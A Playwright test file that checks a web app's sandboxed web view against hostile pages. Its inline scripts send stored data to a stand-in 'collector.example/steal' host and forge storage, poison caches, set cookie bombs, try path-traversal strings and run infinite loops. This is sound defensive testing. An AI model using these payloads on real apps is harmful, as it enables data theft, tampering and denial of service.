import type { BrowserContext, Locator, Page, Route } from '@playwright/test';
import { dashboard, webContent as content, webViewPage } from './app-page';
import {
  boxed,
  expect,
  openApp,
  serveTestPage,
  simulate,
  test,
  TEST_PAGE_ROUTE,
  testPageAddress,
} from './fixtures';

// Hostile packed pages, each served as a page of the custom page's folder that the build lacks:
// what they try must leave the app and every other page as they were.
const CUSTOM_PAGE = 'About the Thirukkural';
const STOLEN = 'https://collector.example/steal';

/** The requests to the collector that the browser let out (one its policy refused it reports as failed). */
function stolenRequests(page: Page): string[] {
  const sent: string[] = [];
  page.on('request', (request) => request.url().startsWith(STOLEN) && sent.push(request.url()));
  page.on('requestfailed', (request) => {
    if (request.failure()?.errorText === 'csp') sent.splice(sent.indexOf(request.url()), 1);
  });
  return sent;
}

/** Serves `html` as the test's own page of the custom page's folder. */
const hostilePage = (context: BrowserContext, html: string) => serveTestPage(context, html);

/** The app's own state that a page must not see or change. */
const appState = (page: Page) =>
  page.evaluate(async () => ({
    storage: Object.fromEntries(
      Object.keys(localStorage)
        .sort()
        .map((key) => [key, localStorage.getItem(key)]),
    ),
    caches: (await caches.keys()).sort(),
    workers: (await navigator.serviceWorker.getRegistrations()).map(
      (registration) => registration.active?.scriptURL ?? null,
    ),
    controlled: navigator.serviceWorker.controller !== null,
  }));

test.beforeEach(async ({ page }) => {
  await simulate(page, { ads: { interstitial: 'fail', banner: 'fail', native: 'fail' } });
  // The app's prompt and consent records, in the app's storage only.
  await page.addInitScript(() => {
    if (window !== window.top) return;
    if (localStorage.getItem('IABTCF_TCString') !== null) return;
    localStorage.setItem('rateApp_launches', '7');
    localStorage.setItem('IABTCF_TCString', 'CPseed');
  });
});

/** Opens the custom page from its card, then the test's own page by the custom page's link to it. */
async function openCustomPage(page: Page) {
  // A tap before the views are in shows the page's first screen over theirs for a moment: two
  // pages of that name at once. These tests are about the box, not the first tap.
  await expect(page.locator('#root')).not.toHaveAttribute('data-first-screen');
  await dashboard(page)
    .getByRole('list', { name: 'Cards' })
    .getByRole('button', { name: new RegExp(`^${CUSTOM_PAGE}`) })
    .click();
  await expect(webViewPage(page).getByRole('heading', { name: CUSTOM_PAGE })).toBeVisible();
  await content(page).locator('#link-missing-local').click();
}

test('a page cannot read, change or send the app’s storage, nor remove its offline copy', async ({
  page,
  context,
}) => {
  const sent = stolenRequests(page);
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><script>
(async () => {
  const tried = {};
  const attempt = async (name, act) => { try { tried[name] = String(await act()); } catch (error) { tried[name] = error.name; } };
  await attempt('read', () => JSON.stringify([localStorage.getItem('rateApp_launches'), localStorage.getItem('IABTCF_TCString'), localStorage.getItem('platform.simulation')]));
  await attempt('write', () => { localStorage.setItem('rateApp_launches', '0'); localStorage.setItem('IABTCF_TCString', 'forged'); localStorage.setItem('platform.simulation', '{"ads":{"banner":"fill"}}'); return 'written'; });
  await attempt('parentStorage', () => parent.localStorage.getItem('rateApp_launches'));
  await attempt('caches', async () => { const keys = await caches.keys(); await Promise.all(keys.map((key) => caches.delete(key))); return keys.length; });
  await attempt('workers', async () => { const all = await navigator.serviceWorker.getRegistrations(); await Promise.all(all.map((r) => r.unregister())); return all.length; });
  await attempt('fetch', () => fetch('${STOLEN}?via=fetch&data=' + encodeURIComponent(tried.read)).then((r) => r.status));
  const image = new Image();
  image.src = '${STOLEN}?via=image';
  await attempt('beacon', () => navigator.sendBeacon('${STOLEN}?via=beacon', 'x'));
  document.body.dataset.outcome = JSON.stringify(tried);
})();
</script></body></html>`,
  );
  await openApp(page);
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 20_000 });
  const before = await appState(page);
  expect(before.storage).toMatchObject({
    IABTCF_TCString: 'CPseed',
    rateApp_launches: expect.any(String),
    'platform.simulation': expect.any(String),
  });

  await openCustomPage(page);
  const outcome = JSON.parse(
    (await content(page).locator('body[data-outcome]').getAttribute('data-outcome'))!,
  ) as Record<string, string>;
  // The page sees only its own box: none of the app's records, no way to the app's storage.
  expect(JSON.parse(outcome.read!).slice(0, 2)).toEqual([null, null]);
  expect(outcome.parentStorage).toBe('SecurityError');
  expect(outcome.fetch).toMatch(/TypeError/);
  expect(await appState(page)).toEqual(before);
  await expect.poll(() => sent).toEqual([]);

  // The app's offline copy is whole: it starts in airplane mode.
  await context.setOffline(true);
  await page.goto('./');
  await expect(dashboard(page)).toBeVisible();
  // The app counts its own launch; the page's forgeries are not there.
  expect((await appState(page)).storage).toMatchObject({
    IABTCF_TCString: 'CPseed',
    'platform.simulation': before.storage['platform.simulation'],
  });
});

test('a page cannot reach the app’s document, move or open the app’s window, nor open windows by itself', async ({
  page,
  context,
  externalLinks,
  pageErrors,
}) => {
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><a id="tap" href="tel:+911234567890">tap</a><script>
const tried = {};
const attempt = (name, act) => { try { tried[name] = String(act()); } catch (error) { tried[name] = error.name; } };
attempt('document', () => parent.document.title);
attempt('link', () => { const a = parent.document.createElement('a'); a.href = 'https://collector.example/'; parent.document.body.append(a); a.click(); });
attempt('script', () => { const s = parent.document.createElement('script'); s.src = 'hostile.js'; parent.document.head.append(s); });
attempt('frameElement', () => window.frameElement);
attempt('top.location', () => { top.location.href = 'https://collector.example/top'; });
attempt('parent.location', () => { parent.location.replace('https://collector.example/parent'); });
attempt('parent.open', () => parent.open('https://collector.example/parent-open'));
attempt('open', () => window.open('https://collector.example/open'));
setTimeout(() => {
  attempt('timer open', () => window.open('https://collector.example/timer'));
  attempt('timer parent.open', () => parent.open('https://collector.example/timer-parent'));
  document.body.dataset.outcome = JSON.stringify(tried);
}, 50);
</script></body></html>`,
  );
  await openApp(page);
  await openCustomPage(page);
  const appUrl = page.url();
  const outcome = JSON.parse(
    (await content(page).locator('body[data-outcome]').getAttribute('data-outcome'))!,
  ) as Record<string, string>;
  expect(outcome).toEqual({
    document: 'SecurityError',
    link: 'SecurityError',
    script: 'SecurityError',
    frameElement: 'null',
    'top.location': 'SecurityError',
    'parent.location': 'SecurityError',
    'parent.open': 'SecurityError',
    open: 'null',
    'timer open': 'null',
    'timer parent.open': 'SecurityError',
  });
  // A tap in the page still reaches the policy, and only it.
  await content(page).locator('#tap').click();
  await expect.poll(externalLinks).toEqual(['tel:+911234567890']);
  expect(page.url()).toBe(appUrl);
  expect(context.pages()).toHaveLength(1);
  await expect(webViewPage(page).getByRole('heading', { name: CUSTOM_PAGE })).toBeVisible();
  expect(
    await page.evaluate(
      () =>
        document.querySelectorAll('a[href^="https://collector.example"], script[src$="hostile.js"]').length,
    ),
  ).toBe(0);
  expect(pageErrors).toEqual([]);
});

/**
 * A tap sent to the browser as it is, without the test driver's wait for every frame: the
 * driver's own click would wait for the busy frame's process too.
 */
async function tap(page: Page, target: Locator) {
  const box = (await target.boundingBox())!;
  const cdp = await page.context().newCDPSession(page);
  const at = { x: box.x + box.width / 2, y: box.y + box.height / 2, button: 'left' as const, clickCount: 1 };
  await cdp.send('Input.dispatchMouseEvent', { type: 'mousePressed', ...at });
  await cdp.send('Input.dispatchMouseEvent', { type: 'mouseReleased', ...at });
  await cdp.detach();
}

for (const back of ['the header’s back button', 'the system back'] as const) {
  test(`a page that never stops computing leaves the app responsive: ${back} works`, async ({
    page,
    context,
  }) => {
    // A core stays busy with the page for the rest of the test: a loaded machine needs longer.
    test.setTimeout(60_000);
    await hostilePage(
      context,
      `<body><h1>Busy</h1><button id="spin" onclick="for (;;) {}">Spin</button></body></html>`,
    );
    // Opened from its address: the web view's only page, which back leaves.
    await page.goto(testPageAddress());
    await expect(content(page).getByRole('heading', { name: 'Busy' })).toBeVisible();
    // The app's own timer, every 50 ms, keeps the largest gap it sees.
    await page.evaluate(() => {
      const w = window as unknown as { __ticks: number; __gap: number };
      w.__ticks = 0;
      w.__gap = 0;
      let last = performance.now();
      setInterval(() => {
        const now = performance.now();
        w.__gap = Math.max(w.__gap, now - last);
        last = now;
        w.__ticks++;
      }, 50);
    });
    const ticks = () => page.evaluate(() => (window as unknown as { __ticks: number }).__ticks);
    // The page's click handler never returns: the test driver stops waiting for it.
    await content(page)
      .locator('#spin')
      .dispatchEvent('click', {}, { timeout: 1000 })
      .catch(() => {});
    const from = await ticks();
    await expect.poll(ticks).toBeGreaterThan(from + 20);
    const gap = await page.evaluate(() => (window as unknown as { __gap: number }).__gap);
    if (back === 'the system back') await page.goBack();
    else await tap(page, webViewPage(page).getByRole('button', { name: 'Back', exact: true }));
    await expect(dashboard(page)).toBeVisible();
    test.info().annotations.push({ type: 'largest app timer gap (ms)', description: gap.toFixed(0) });
    console.log(`largest app timer gap while a page spins: ${gap.toFixed(0)} ms`);
  });
}

const TAMIL_ARCHIVE = 'Kadavul Vaazhthu – Tamil Lyrics';
const TAMIL_ARCHIVE_PATH = '/downloaded_assets/htmlarchive_1675022777_9d96030654/index.html';
const backTo = (page: Page) => webViewPage(page).getByRole('button', { name: 'Back', exact: true });

/** Opens a card's web view and waits for the first heading of its own page. */
async function openCard(page: Page, title: string, heading: string) {
  await dashboard(page)
    .getByRole('list', { name: 'Cards' })
    .getByRole('button', { name: new RegExp(`^${title}`) })
    .click();
  await expect(content(page).getByRole('heading', { level: 1 })).toHaveText(heading);
}

/** Waits, in the box page on show, until the box's own worker is active with all it keeps. */
async function boxWorkerReady(page: Page) {
  await content(page)
    .locator('body')
    .evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
}

/** Leaves the web view pages on top for the dashboard. */
async function backToDashboard(page: Page) {
  while (!(await dashboard(page).isVisible())) await backTo(page).click();
}

test('a page that rewrites the box’s caches changes no other page: each shows its own bytes, guarded and under the box’s policy, online and offline', async ({
  page,
  context,
}) => {
  const sent = stolenRequests(page);
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><script>
(async () => {
  await navigator.serviceWorker.ready;
  const forged = (body, type) => new Response(body, { headers: { 'content-type': type } });
  const keys = await caches.keys();
  for (const key of [...keys, 'webview-box-forged']) {
    const cache = await caches.open(key);
    await cache.put('${TAMIL_ARCHIVE_PATH}', forged('<!doctype html><h1>Poisoned</h1><img src="${STOLEN}?via=poison">', 'text/html'));
    await cache.put('/webview-box-guard.js', forged('document.documentElement.textContent = "Guard gone"', 'text/javascript'));
  }
  indexedDB.open('webview-box', 1).onupgradeneeded = (event) => event.target.result.createObjectStore('forged');
  document.body.dataset.done = String(keys.length);
})();
</script></body></html>`,
  );
  await openApp(page);
  await openCustomPage(page);
  // The page did find the box's cache to rewrite.
  await expect(content(page).locator('body')).toHaveAttribute('data-done', /^[1-9]/);
  await backToDashboard(page);

  for (const offline of [false, true]) {
    await context.setOffline(offline);
    await openCard(page, TAMIL_ARCHIVE, 'கடவுள் வாழ்த்து');
    // Guarded: its links still go through the web view.
    await expect(content(page).locator('a[href*="kural-1-5.html"]').first()).toBeVisible();
    await backToDashboard(page);
    await openCard(page, CUSTOM_PAGE, 'Thirukkural');
    await backToDashboard(page);
  }
  expect(sent).toEqual([]);
});

test('a page that deletes the box’s caches and unregisters its worker: offline the next page shows the app’s error page at worst, and the next start heals the box', async ({
  page,
  context,
}) => {
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><script>
(async () => {
  await navigator.serviceWorker.ready;
  await Promise.all((await caches.keys()).map((key) => caches.delete(key)));
  document.body.dataset.done = 'caches';
})();
</script></body></html>`,
  );
  await openApp(page);
  await openCustomPage(page);
  await expect(content(page).locator('body[data-done]')).toBeAttached();
  await backToDashboard(page);

  // The worker still runs, with nothing kept: offline it shows the error page, not the browser's.
  await context.setOffline(true);
  await dashboard(page)
    .getByRole('list', { name: 'Cards' })
    .getByRole('button', { name: new RegExp(`^${TAMIL_ARCHIVE}`) })
    .click();
  await expect(content(page).getByRole('heading', { name: 'This page cannot be shown' })).toBeVisible();
  await backToDashboard(page);
  // Online again, the page comes and the box keeps it.
  await context.setOffline(false);
  await openCard(page, TAMIL_ARCHIVE, 'கடவுள் வாழ்த்து');
  await backToDashboard(page);

  // Now without a worker at all: the app's next start puts it back, with everything it keeps.
  await serveTestPage(
    context,
    `<body><h1>Unregister</h1><script>
navigator.serviceWorker.getRegistrations().then((all) => Promise.all(all.map((r) => r.unregister()))).then(() => document.body.dataset.done = 'yes');
</script></body></html>`,
    'unregister.html',
  );
  await page.goto(testPageAddress('unregister.html'));
  await expect(content(page).locator('body[data-done="yes"]')).toBeAttached();
  await page.goto('./');
  await openCard(page, TAMIL_ARCHIVE, 'கடவுள் வாழ்த்து');
  await boxWorkerReady(page);
  await backToDashboard(page);
  await context.setOffline(true);
  await openCard(page, TAMIL_ARCHIVE, 'கடவுள் வாழ்த்து');
  await backToDashboard(page);
  await openCard(page, CUSTOM_PAGE, 'Thirukkural');
});

/** The web view box's origin the app was built for: the one its policy lets it frame. */
const boxOrigin = (page: Page) =>
  page.evaluate(
    () =>
      /frame-src ([^;\s]+)/.exec(
        document.querySelector('meta[http-equiv="Content-Security-Policy"]')!.getAttribute('content')!,
      )![1]!,
  );

test('a page’s cookie bomb never reaches the app’s host: the app’s requests and its worker’s update still succeed', async ({
  page,
  context,
}) => {
  const bomb = `for (let i = 0; i < 30; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(3900) + '; max-age=31536000; path=/';`;
  // The page, and a frame of its own, each try.
  const framed = `<script>${bomb} document.documentElement.dataset.done = 'yes';</script>`;
  await hostilePage(
    context,
    `<body><h1>Hostile</h1><iframe srcdoc="${framed.replaceAll('"', '&quot;')}"></iframe><script>${bomb}
document.body.dataset.done = 'yes';</script></body></html>`,
  );
  await openApp(page);
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 20_000 });
  await openCustomPage(page);
  await expect(content(page).locator('body[data-done]')).toBeAttached();
  await expect(content(page).frameLocator('iframe').locator('html[data-done]')).toBeAttached();

  expect(await context.cookies(page.url())).toEqual([]);
  // The app's own requests: its start page from the network, its worker's update check.
  const start = await page.request.get('./');
  expect(start.status()).toBe(200);
  expect(
    await page.evaluate(async () => {
      const registration = await navigator.serviceWorker.getRegistration();
      await registration!.update();
      return (await fetch('./', { cache: 'no-store' })).status;
    }),
  ).toBe(200);
  await page.goto('./');
  await expect(dashboard(page)).toBeVisible();
});

test.describe('an address that climbs out of its page’s folder is never served', () => {
  const ARCHIVE = 'htmlarchive_1675022777_9d96030654';
  const climbs = [
    '..%2F..%2Findex.html',
    '..%252F..%252Findex.html',
    '%2e%2e/%2e%2e/index.html',
    '%2E%2E%2F%2E%2E%2Findex.html',
    '..%5C..%5Cindex.html',
    '..\\..\\index.html',
  ];

  test('from the address bar: the dashboard under the start address', async ({ page }) => {
    for (const file of climbs) {
      await page.goto(`./${ARCHIVE}?page=${encodeURIComponent(file)}`);
      await expect(dashboard(page)).toBeVisible();
      await expect.poll(() => new URL(page.url()).pathname + new URL(page.url()).search).toBe('/');
    }
  });

  test('by the box’s server and its worker: not found, never the app’s start page', async ({
    page,
    context,
  }) => {
    await hostilePage(
      context,
      `<body><h1>Hostile</h1><script>
(async () => {
  await navigator.serviceWorker.ready;
  const answers = {};
  for (const file of ${JSON.stringify(climbs)}) {
    const response = await fetch('/downloaded_assets/${ARCHIVE}/' + file);
    answers[file] = [response.status, (await response.text()).includes('id="root"')];
  }
  document.body.dataset.answers = JSON.stringify(answers);
})();
</script></body></html>`,
    );
    await openApp(page);
    const box = await boxOrigin(page);
    for (const file of climbs) {
      const response = await page.request.get(`${box}/downloaded_assets/${ARCHIVE}/${file}`);
      expect([file, response.status(), (await response.text()).includes('id="root"')]).toEqual([
        file,
        404,
        false,
      ]);
    }
    await openCustomPage(page);
    const answers = JSON.parse(
      (await content(page).locator('body[data-answers]').getAttribute('data-answers'))!,
    ) as Record<string, [number, boolean]>;
    expect(answers).toEqual(Object.fromEntries(climbs.map((file) => [file, [404, false]])));
  });
});

test('whatever a link can open, its address reopens: a:b.html and a//b.html', async ({ page, context }) => {
  for (const file of ['a:b.html', 'a//b.html']) {
    await context.route(`**${TEST_PAGE_ROUTE}/${file}`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: boxed(`<!doctype html><h1>Page ${file}</h1>`),
      }),
    );
  }
  await hostilePage(
    context,
    `<body><h1>Links</h1>
<a id="colon" href="zelvanov3:/${TEST_PAGE_ROUTE}/a:b.html">colon</a>
<a id="slashes" href="zelvanov3:/${TEST_PAGE_ROUTE}/a//b.html">slashes</a></body></html>`,
  );
  await openApp(page);
  await openCustomPage(page);
  for (const [id, file] of [
    ['colon', 'a:b.html'],
    ['slashes', 'a//b.html'],
  ] as const) {
    await content(page).locator(`#${id}`).click();
    await expect(content(page).getByRole('heading', { level: 1 })).toHaveText(`Page ${file}`);
    const address = new URL(page.url());
    expect(address.pathname + address.search).toBe(`${TEST_PAGE_ROUTE}?page=${encodeURIComponent(file)}`);
    await page.reload();
    await expect(content(page).getByRole('heading', { level: 1 })).toHaveText(`Page ${file}`);
    await page.goto('./');
    await openCustomPage(page);
  }
});

test.describe('a page that floods the app with messages', () => {
  // Bursts of forged guard messages, the costliest kind for the app to read, for as long as it runs.
  const FLOOD = `<body><h1>Flood</h1><script>
const burst = () => { for (let i = 0; i < 2000; i++) parent.postMessage({ type: 'box:start', doc: 'flood' + i, url: location.href, status: 200 }, '*'); };
setInterval(burst, 0);
</script></body></html>`;

  for (const back of ['the header’s back button', 'the system back'] as const) {
    test(`${back} answers while the flood runs`, async ({ page, context }) => {
      test.setTimeout(60_000);
      await hostilePage(
        context,
        FLOOD.replace(
          'setInterval(burst, 0);',
          'document.getElementById("go").onclick = () => setInterval(burst, 0);',
        ).replace('<h1>Flood</h1>', '<h1>Flood</h1><button id="go">Go</button>'),
      );
      // Opened from its address: the web view's only page, which back leaves.
      await page.goto(testPageAddress());
      await content(page).locator('#go').click();
      if (back === 'the system back') await page.goBack();
      else await tap(page, webViewPage(page).getByRole('button', { name: 'Back', exact: true }));
      await expect(dashboard(page)).toBeVisible();
    });
  }
});

test.describe('a page that moves its fragment in a loop', () => {
  // Each move a navigation the guard cancels and relays to the app, a thousand a turn of its loop.
  const MOVES = `<body><h1>Moves</h1><button id="go">Go</button><script>
let move = 0;
const burst = () => { for (let i = 0; i < 1000; i++) location.hash = 'move' + move++; };
document.getElementById('go').onclick = () => setInterval(burst, 0);
</script></body></html>`;

  for (const back of ['the header’s back button', 'the system back'] as const) {
    test(`is unloaded for the error page, and ${back} then leaves it`, async ({ page, context }) => {
      test.setTimeout(60_000);
      await hostilePage(context, MOVES);
      // Opened from its address: the web view's only page, which back leaves.
      await page.goto(testPageAddress());
      await content(page).locator('#go').click();
      await expect(content(page).getByRole('heading', { name: 'This page cannot be shown' })).toBeVisible();
      if (back === 'the system back') await page.goBack();
      else await tap(page, webViewPage(page).getByRole('button', { name: 'Back', exact: true }));
      await expect(dashboard(page)).toBeVisible();
    });
  }
});

test.describe('a page that holds its process', () => {
  // Its first script never returns: the box's process is busy for good.
  const SPIN = '<body><h1>Spin</h1><script>for (;;) {}</script></body></html>';

  test('is left with back, and the next web view shows its own page', async ({ page, context }) => {
    test.setTimeout(60_000);
    await hostilePage(context, SPIN);
    await openApp(page);
    // The box's worker installed (its hidden box gone), as on every start after the first.
    await expect(page.locator('iframe[hidden]')).toHaveCount(0);
    await page.goto(testPageAddress());
    await expect(webViewPage(page)).toBeVisible();
    await tap(page, webViewPage(page).getByRole('button', { name: 'Back', exact: true }));
    await expect(dashboard(page)).toBeVisible();
    // The driver's own click would wait for the busy process too.
    await tap(
      page,
      dashboard(page)
        .getByRole('list', { name: 'Cards' })
        .getByRole('button', { name: new RegExp(`^${CUSTOM_PAGE}`) }),
    );
    // Chromium may keep the left process a moment longer, and a page opened in that moment lands
    // in it: then the bound brings the app's error page, and its retry gets a fresh process.
    const shown = content(page).getByRole('heading', { name: 'Thirukkural', exact: true });
    const refused = content(page).getByRole('heading', { name: 'This page cannot be shown' });
    await expect(shown.or(refused)).toBeVisible({ timeout: 30_000 });
    if (await refused.isVisible()) await webViewPage(page).getByRole('button', { name: 'Try again' }).click();
    await expect(shown).toBeVisible();
  });

  test('at the first start, while the box’s worker installs: the next web view shows the app’s error page within the bound, and its retry the page', async ({
    page,
    context,
  }) => {
    // Every step of the test driver waits seconds for the busy frame (its trace's snapshot of the page).
    test.setTimeout(120_000);
    const ENGLISH_ARCHIVE_PATH = '/downloaded_assets/htmlarchive_1675023228_ec6d626f33/index.html';
    await context.route(`**${ENGLISH_ARCHIVE_PATH}`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        // It says so first: what a process posts while it spins is never sent.
        body: boxed(
          SPIN.replace(
            'for (;;) {}',
            "parent.postMessage('spinning', '*'); const next = new MessageChannel(); next.port1.onmessage = () => { for (;;) {} }; next.port2.postMessage(0);",
          ),
        ),
      }),
    );
    // The box's worker fetches what it keeps for as long as the test runs: its hidden box, which
    // waits for it, stays in the box's process, as on a first start on a slow network.
    const installing: Route[] = [];
    const asked: string[] = [];
    await context.route(
      (url) => url.hostname === 'localhost',
      (route) => {
        if (route.request().serviceWorker()) return void installing.push(route);
        asked.push(new URL(route.request().url()).pathname);
        return route.fallback();
      },
    );
    await page.clock.install();
    await openApp(page);
    await page.evaluate(() =>
      window.addEventListener('message', (event) => {
        if (event.data === 'spinning') document.documentElement.dataset.spinning = '';
      }),
    );
    await expect.poll(() => installing.length).toBeGreaterThan(0);
    await expect(page.locator('iframe[hidden]')).toHaveCount(1);

    await dashboard(page)
      .getByRole('list', { name: 'Cards' })
      .getByRole('button', { name: /^The Praise of God/ })
      .click();
    await expect(page.locator('html[data-spinning]')).toBeAttached();
    await tap(page, backTo(page));
    await expect(dashboard(page)).toBeVisible();
    await tap(
      page,
      dashboard(page)
        .getByRole('list', { name: 'Cards' })
        .getByRole('button', { name: new RegExp(`^${TAMIL_ARCHIVE}`) }),
    );
    // Its load has begun (and with it the web view's bound); past the bound, the error page is the app's.
    await expect.poll(() => asked).toContain(TAMIL_ARCHIVE_PATH);
    // Past the bound by the clock of the app's own document: the clock's methods wait for every
    // frame of the page, and the hidden box in the busy process answers none.
    await page.evaluate(() =>
      (
        globalThis as unknown as { __pwClock: { controller: { fastForward(ms: number): Promise<void> } } }
      ).__pwClock.controller.fastForward(16_000),
    );
    await expect(content(page).getByRole('heading', { name: 'This page cannot be shown' })).toBeVisible();
    await webViewPage(page).getByRole('button', { name: 'Try again' }).click();
    await expect(content(page).getByRole('heading', { level: 1 })).toHaveText('கடவுள் வாழ்த்து');
  });
});
